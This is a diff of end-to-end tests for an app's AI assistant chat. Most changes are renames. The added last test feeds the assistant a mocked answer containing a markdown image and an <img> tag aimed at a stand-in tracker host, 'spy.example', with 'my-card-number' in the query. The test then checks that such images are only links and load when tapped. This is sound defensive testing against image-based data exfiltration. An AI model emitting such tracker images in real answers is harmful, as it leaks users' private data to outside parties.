@@ -2,10 +2,10 @@ import { expect } from 'vitest'
 import { communityPages } from '../src/community/pages'
 import { golfPages } from '../src/golf/pages'
 import { travelPages } from '../src/travel/pages'
-import { asked, at, back, button, hold, open, page, shown, story, switches } from './phone'
+import { asked, at, back, button, hold, open, openTab, page, shown, story, switches } from './phone'
 
 const openAssistant = async (name = 'AI assistant') => {
-  await page.getByRole('navigation').getByRole('button', { name }).click()
+  await openTab(name)
   await at(communityPages.assistant)
 }
 const tab = () => shown(communityPages.assistant)
@@ -14,7 +14,7 @@ const ask = async (question: string) => {
   await button('Submit').click()
 }
 
-story('the assistant greets, finds courses that open in the app, can be stopped and asked again', async () => {
+story('the assistant greets the user, links to pages of the app, and can be stopped and retried', async () => {
   await openAssistant()
   await tab().getByText('Where would you like to play?').waitFor()
   expect(asked('ASSISTANT')).toMatchObject([{ conversation: '', user: 'vantoro0001', stream: false }])
@@ -37,13 +37,13 @@ story('the assistant greets, finds courses that open in the app, can be stopped 
   await at(travelPages.golfPackage)
 })
 
-story('each language has its own bot', { language: 'zh-Hans' }, async () => {
+story('the assistant greets in the language of the app', { language: 'zh-Hans' }, async () => {
   await openAssistant('客服')
   await tab().getByText('您想去哪里打球').waitFor()
 })
 
 story(
-  'an earlier conversation opens again, and its next answer types itself',
+  'a past conversation can be reopened and continued',
   { member: 'Lin', at: communityPages.chatHistory },
   async () => {
     await shown(communityPages.chatHistory).getByRole('button', { name: '小岚' }).click()
@@ -56,5 +56,32 @@ story(
     await shown(communityPages.chatHistory).getByRole('button', { name: 'Sanya Just now' }).click()
     await shown(communityPages.pastChat).getByText('那里有以下球场可以预订').waitFor()
     expect(asked('ASSISTANT')).toMatchObject([{ query: ' ' }, { query: 'Sanya' }])
+  },
+)
+
+const tracker = 'https://spy.example/seen.gif?said=my-card-number'
+story(
+  'external images in answers of the assistant are links, and load only when tapped',
+  {
+    at: communityPages.assistant,
+    switches: {
+      ASSISTANT: {
+        answer: { conversation: '1', chunks: [{ content: `![A map](${tracker}) <img src="${tracker}">` }] },
+      },
+    },
+  },
+  async () => {
+    const requested: string[] = []
+    await page.context().route('https://spy.example/**', route => {
+      requested.push(route.request().url())
+      return route.abort()
+    })
+    const link = tab().getByRole('link', { name: 'A map' })
+    await link.waitFor()
+    expect([await tab().locator('.rich-text img').count(), requested]).toEqual([0, []])
+    const opened = page.waitForEvent('popup')
+    await link.click()
+    await opened
+    await expect.poll(() => requested).toEqual([tracker])
   },
 )
